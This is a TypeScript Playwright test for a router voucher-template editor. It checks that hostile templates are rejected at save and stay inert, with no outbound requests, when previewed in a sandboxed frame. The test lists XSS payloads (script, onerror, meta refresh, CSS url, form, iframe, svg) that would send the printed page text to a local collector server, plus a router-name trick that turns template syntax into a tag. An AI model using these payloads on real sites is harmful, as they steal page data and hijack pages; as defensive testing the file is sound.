import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import { expect, test } from './support/fixtures';
import { openRouterScreen } from './support/routerScreens';

/** A loopback server standing for the stranger's address: it records whatever reaches it. */
async function collector() {
  const hits: string[] = [];
  const server = createServer((request, response) => {
    hits.push(request.url ?? '');
    response.end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { origin, hits, close: () => new Promise((resolve) => server.close(resolve)) };
}

// Templates as copied from a forum, stored before the save check existed: each would read the
// printed vouchers, send them elsewhere or move the page.
const hostile = (origin: string) =>
  [
    `<script>new Image().src='${origin}/script?'+document.body.innerText;document.title='RAN'</script>`,
    `<img src="x" onerror="fetch('${origin}/onerror')">`,
    `<meta name=">" http-equiv="refresh" content="0;url=${origin}/refresh">`,
    `<<?= $router_name ?> http-equiv="refresh" content="0;url=${origin}/named">`,
    `<div style="background:url(${origin}/css)">HOSTILE-<?= $username ?></div>`,
    `<img src="${origin}/pixel.gif" alt="">`,
    `<base href="${origin}/"><form action="${origin}/form"><button>Envoyer</button></form>`,
    `<iframe src="${origin}/frame"></iframe><object data="${origin}/object"></object>`,
    `<svg><script>fetch('${origin}/svg')</script></svg>`,
  ].join('\n');

test('a hostile template is refused at save, and runs and sends nothing where it is shown', async ({
  page,
  env,
}) => {
  const stranger = await collector();
  const requests: string[] = [];
  const consoleErrors: string[] = [];
  page.on('request', (request) => requests.push(request.url()));
  page.on('console', (message) => {
    if (message.type() === 'error') consoleErrors.push(message.text());
  });
  try {
    await openRouterScreen(page, env, 'Template de ticket');
    const editor = page.getByLabel('Modèle du ticket');
    await expect(editor).toHaveValue(/template_type/);
    await editor.fill(`<p>x</p><script>alert(1)</script>`);
    await page.getByRole('button', { name: 'Sauvegarder le modèle' }).click();
    await expect(
      page.getByText('Le modèle contient un élément interdit : <script>.'),
    ).toBeVisible();

    const { id } = env.backend.db
      .prepare("SELECT id FROM routers WHERE name = 'Routeur Démo'")
      .get() as { id: number };
    env.backend.db
      .prepare(
        'INSERT OR REPLACE INTO router_templates (router_id, content, updated_at) VALUES (?, ?, ?)',
      )
      .run(id, hostile(stranger.origin), new Date().toISOString());
    // A router named "meta" makes a tag of the template's "<<?= $router_name ?>".
    env.backend.db.prepare("UPDATE routers SET name = 'meta' WHERE id = ?").run(id);
    // The editor then holds what is stored, so the preview shows it without saving.
    await page.reload();
    await expect(page.getByLabel('Modèle du ticket')).toHaveValue(/HOSTILE/);

    await page.getByRole('button', { name: 'Aperçu' }).filter({ visible: true }).click();
    const frameElement = page.locator('iframe[title="Impression"]');
    await expect(frameElement).toHaveAttribute('sandbox', 'allow-same-origin allow-modals');
    const frame = page.frameLocator('iframe[title="Impression"]');
    await expect(frame.getByText('HOSTILE-AB12CD').first()).toBeVisible();
    await expect(
      page.getByRole('button', { name: 'Imprimer' }).filter({ visible: true }),
    ).toBeEnabled();

    // Whatever would have left has had time to: nothing did, and nothing moved the frame.
    await page.waitForTimeout(1500);
    await expect(frame.getByText('HOSTILE-AB12CD').first()).toBeVisible();

    // The backend's page itself, opened on its own, is no kinder.
    const { url } = (await (
      await fetch(`${env.apiUrl}/quorvin/routers/${id}/voucher-preview-url?type=default`, {
        headers: { Authorization: `Bearer ${await env.tokenFor()}` },
      })
    ).json()) as { url: string };
    await page.goto(url);
    await expect(page.getByText('HOSTILE-AB12CD').first()).toBeVisible();
    await page.waitForTimeout(1500);
    expect(await page.title()).not.toBe('RAN');

    expect(stranger.hits).toEqual([]);
    expect(requests.filter((address) => address.startsWith(stranger.origin))).toEqual([]);
    expect(consoleErrors.filter((text) => /frame-ancestors/.test(text))).toEqual([]);
  } finally {
    await stranger.close();
  }
});
